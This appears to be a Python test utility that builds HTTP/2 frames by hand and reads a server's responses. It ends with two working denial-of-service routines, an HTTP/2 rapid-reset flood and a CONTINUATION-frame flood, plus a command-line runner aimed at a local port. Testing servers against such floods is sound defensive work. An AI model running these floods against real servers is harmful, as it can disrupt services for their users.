#!/usr/bin/python3
# HTTP/2 frames by hand for tests: raw frames built with hyperframe, header
# blocks with hpack, and a reader that splits what a server sends back into
# frames. Debian installs both modules for /usr/bin/python3 only.
import socket
import sys
import struct

import hpack
from hyperframe import frame as hf

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"

END_STREAM = "END_STREAM"
END_HEADERS = "END_HEADERS"


def settings(ack=False, **values):
    f = hf.SettingsFrame(0)
    if ack:
        f.flags.add("ACK")
    for k, v in values.items():
        f.settings[getattr(hf.SettingsFrame, k.upper())] = v
    return f.serialize()


def headers(stream, block, flags=(END_HEADERS,)):
    f = hf.HeadersFrame(stream)
    f.data = block
    for fl in flags:
        f.flags.add(fl)
    return f.serialize()


def continuation(stream, block, end=True):
    f = hf.ContinuationFrame(stream)
    f.data = block
    if end:
        f.flags.add(END_HEADERS)
    return f.serialize()


def data(stream, payload, end=False):
    f = hf.DataFrame(stream)
    f.data = payload
    if end:
        f.flags.add(END_STREAM)
    return f.serialize()


def rst(stream, code):
    f = hf.RstStreamFrame(stream)
    f.error_code = code
    return f.serialize()


def raw(ftype, flags, stream, payload):
    """A frame of any type, flags and length."""
    return (struct.pack(">I", len(payload))[1:] +
            bytes([ftype, flags]) + struct.pack(">I", stream) + payload)


def request(enc, path, method="GET", extra=()):
    return enc.encode([(":method", method), (":scheme", "http"),
                       (":path", path), (":authority", "localhost")] +
                      list(extra))


class Conn:
    """A client connection: frames out, frames in (one at a time)."""

    def __init__(self, port, pre=b"", tmo=30.0, rcvbuf=None):
        if rcvbuf is None:
            self.s = socket.create_connection(("127.0.0.1", port),
                                              timeout=tmo)
        else:
            # A small receive window for a client that never reads: set
            # before the connect, so the handshake offers it.
            self.s = socket.socket()
            self.s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, rcvbuf)
            self.s.settimeout(tmo)
            self.s.connect(("127.0.0.1", port))
        self.buf = b""
        self.enc = hpack.Encoder()
        self.dec = hpack.Decoder()
        if pre is not None:
            self.s.sendall(pre + PREFACE)

    def send(self, *frames):
        self.s.sendall(b"".join(frames))

    def frame(self):
        """The next frame, or None at the end of the connection."""
        while True:
            if len(self.buf) >= 9:
                f, n = hf.Frame.parse_frame_header(memoryview(self.buf[:9]))
                if len(self.buf) >= 9 + n:
                    f.parse_body(memoryview(self.buf[9:9 + n]))
                    self.buf = self.buf[9 + n:]
                    return f
            b = self.s.recv(65536)
            if not b:
                return None
            self.buf += b

    def until(self, pred):
        """Frames up to and including the first for which pred holds."""
        seen = []
        while True:
            f = self.frame()
            if f is None:
                return seen
            seen.append(f)
            if pred(f):
                return seen

    def response(self, stream):
        """Headers and body of a stream, answering SETTINGS as it goes."""
        hdrs, body = [], b""
        while True:
            f = self.frame()
            if f is None:
                raise EOFError("connection ended before stream %d" % stream)
            if isinstance(f, hf.SettingsFrame) and "ACK" not in f.flags:
                self.send(settings(ack=True))
            if f.stream_id != stream:
                continue
            if isinstance(f, hf.HeadersFrame):
                hdrs += self.dec.decode(f.data)
            elif isinstance(f, hf.DataFrame):
                body += f.data
            elif isinstance(f, hf.RstStreamFrame):
                raise RuntimeError("stream %d reset: %d" %
                                   (stream, f.error_code))
            if "END_STREAM" in f.flags:
                return hdrs, body

    def close(self):
        self.s.close()


ERRORS = ["NO_ERROR", "PROTOCOL_ERROR", "INTERNAL_ERROR",
          "FLOW_CONTROL_ERROR", "SETTINGS_TIMEOUT", "STREAM_CLOSED",
          "FRAME_SIZE_ERROR", "REFUSED_STREAM", "CANCEL",
          "COMPRESSION_ERROR", "CONNECT_ERROR", "ENHANCE_YOUR_CALM",
          "INADEQUATE_SECURITY", "HTTP_1_1_REQUIRED"]


TYPES = ["DATA", "HEADERS", "PRIORITY", "RST_STREAM", "SETTINGS",
         "PUSH_PROMISE", "PING", "GOAWAY", "WINDOW_UPDATE", "CONTINUATION"]


def show(f):
    """A frame as a line led by its type's name, error codes by name."""
    t = getattr(f, "type", None)
    line = "%s %r" % (TYPES[t] if t is not None and t < len(TYPES) else
                      "0x%x" % t if t is not None else "?", f)
    code = getattr(f, "error_code", None)
    if code is None:
        return line
    name = ERRORS[code] if code < len(ERRORS) else "0x%x" % code
    return "%s %s" % (line, name)


def attack_rapid_reset(c, n):
    c.send(settings())
    for i in range(n):
        sid = 2 * i + 1
        c.send(headers(sid, request(c.enc, "/sum", "POST")), rst(sid, 8))


def attack_continuation_flood(c, n):
    c.send(settings())
    c.send(headers(1, request(c.enc, "/"), ()))
    fields = b"\x00\x01a\x01b" * 3276
    for _ in range(n):
        c.send(continuation(1, fields, end=False))


ATTACKS = {
    "rapid-reset": (attack_rapid_reset, 101),
    "continuation-flood": (attack_continuation_flood, 1000),
}


def main(argv):
    """h2_wire.py ATTACK HOST:PORT [N]: tries an attack by hand and prints
    the frames the server sends back until it closes."""
    if len(argv) not in (3, 4) or argv[1] not in ATTACKS:
        sys.stderr.write("usage: h2_wire.py {%s} HOST:PORT [N]\n" %
                         "|".join(sorted(ATTACKS)))
        return 2
    host, port = argv[2].rsplit(":", 1)
    fn, n = ATTACKS[argv[1]]
    if len(argv) == 4:
        n = int(argv[3])
    c = Conn(int(port), tmo=60.0)
    try:
        fn(c, n)
    except (BrokenPipeError, ConnectionResetError):
        pass
    try:
        while True:
            f = c.frame()
            if f is None:
                break
            print(show(f))
    except (ConnectionResetError, socket.timeout):
        pass
    c.close()
    return 0


if __name__ == "__main__":
    sys.exit(main(sys.argv))
